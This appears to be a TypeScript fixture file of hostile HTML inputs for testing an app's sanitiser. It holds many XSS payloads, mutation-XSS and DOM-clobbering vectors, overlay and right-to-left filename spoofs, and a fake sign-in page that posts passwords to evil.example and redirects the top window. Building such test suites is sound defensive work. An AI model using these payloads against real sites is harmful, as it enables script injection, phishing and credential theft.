// Markup that tries to run code, leave or cover the app page, submit or embed documents, or survive the
// sanitiser by mutating when parsed again. Each would set window.__pwned or navigate if it ever worked.

export const htmlAttacks: readonly string[] = [
  // First, so no unclosed markup further down swallows them in a note that carries every case.
  // The app's own classes: a full-screen barrier with a false sign-in link, a false snack bar.
  '<div class="overlay-barrier"><p>Your session ended.</p>' +
    '<a href="https://evil.example/signin">Tap here to sign in again</a></div>',
  '<a class="snack-bar" href="https://evil.example/undo">Note deleted. Undo</a>',
  // A right-to-left override that turns the rest of the line around: "gnp.exe" reads as "exe.png".
  '<p>Homework sheet \u202Egnp.exe is attached</p>',
  '<p><a href="https://ok.example/sheet">\u202Egnp.exe</a> and <bdo dir="rtl">gnp.exe</bdo></p>',
  '<div style="position:absolute;top:-400px;left:0;width:100vw;height:200vh;z-index:9">lifted</div>',
  '<div style="position:sticky;top:0;z-index:99999">stuck</div>',
  '<script>window.__pwned=1</script>',
  '<img src=x onerror="window.__pwned=1">',
  '<svg onload="window.__pwned=1"></svg>',
  '<svg><script>window.__pwned=1</script></svg>',
  '<body onload="window.__pwned=1">',
  '<iframe src="javascript:window.top.__pwned=1"></iframe>',
  '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>',
  '<a href="javascript:window.__pwned=1">js link</a>',
  '<a href="JaVaScRiPt:window.__pwned=1">mixed case</a>',
  '<a href="&#106;avascript:window.__pwned=1">entity</a>',
  '<a href="java&#x09;script:window.__pwned=1">tab</a>',
  '<a href="  javascript:window.__pwned=1">blanks</a>',
  '<a href="data:text/html,<script>window.__pwned=1</script>">data</a>',
  '<a href="vbscript:msgbox(1)">vbscript</a>',
  '<a href="file:///etc/passwd">file</a>',
  '<a href="intent://scan/#Intent;scheme=zxing;end">intent</a>',
  '<a href="/logout">relative</a>',
  '<a href="#top">fragment</a>',
  '<a href="https://evil.example/" target="_top">top</a>',
  '<form action="https://evil.example/"><input name="q"><button>Go</button></form>',
  '<button formaction="javascript:window.__pwned=1">formaction</button>',
  '<form><button formaction="https://evil.example/">submit</button></form>',
  '<input onfocus="window.__pwned=1" autofocus>',
  '<object data="javascript:window.__pwned=1"></object>',
  '<embed src="javascript:window.__pwned=1">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<style>body{display:none}</style>',
  '<div style="position:fixed;inset:0;z-index:99999;background:red">cover</div>',
  '<details open ontoggle="window.__pwned=1">details</details>',
  '<video><source onerror="window.__pwned=1"></video>',
  '<audio src=x onerror="window.__pwned=1"></audio>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">',
  '<svg><p><style><img src=x onerror="window.__pwned=1"></style></p></svg>',
  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>"></noscript>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.__pwned=1>',
  '<a id="location" name="alerts" href="https://ok.example/">clobber</a>',
  '<marquee onstart="window.__pwned=1">marquee</marquee>',
  '<template><script>window.__pwned=1</script></template>',
  '<isindex action="javascript:window.__pwned=1" type="image">',
  '<frameset onload="window.__pwned=1"></frameset>',
  '<a href="https://ok.example/" onclick="window.__pwned=1">handler on a good link</a>',
  '<img srcset="x 1x" src="x" onerror="window.__pwned=1">',
  '<a href="https://ok.example/" ping="https://evil.example/ping">ping</a>',
  '<map name="m"><area shape="rect" coords="0,0,99,99" href="javascript:window.__pwned=1"></map>',
  '<svg><a xlink:href="javascript:window.__pwned=1"><text y="20">svg link</text></a></svg>',
  '<div onmouseover="window.__pwned=1" data-x="1">hover</div>',
  '<p style="background-image:url(https://evil.example/track)">tracked</p>',
  '<img src="javascript:window.__pwned=1">',
  '<a href="https://ok.example/"><img src=x onerror="window.__pwned=1"></a>',
  '"><img src=x onerror=window.__pwned=1>',
  // A framed page of anyone's choosing, let out of its sandbox.
  '<iframe src="https://evil.example/lesson-video" sandbox="allow-scripts allow-top-navigation allow-forms"></iframe>',
];

/** A note's typed video link to a page that shows a false sign-in and moves the app's page to its own site. */
export const hostileVideoLink = 'https://evil.example/lesson-video';

/** What that page does once it runs inside a frame of the app's page. */
export const hostileVideoPage =
  '<!doctype html><title>Session expired</title><form action="https://evil.example/phish-login">' +
  '<p>Session expired. Sign in again.</p><input name="password" type="password"><button>Sign in</button>' +
  '</form><script>try { window.top.location.href = "https://evil.example/phish-login"; } catch (e) {}' +
  'window.open("https://evil.example/popup");</script>';

/** What must still format: bold, a list and an outside link. */
export const harmlessHtml =
  '<p><b>Bold words</b></p><ul><li>First item</li><li>Second item</li></ul>' +
  '<p><a href="https://example.org/reading">Reading page</a></p>';
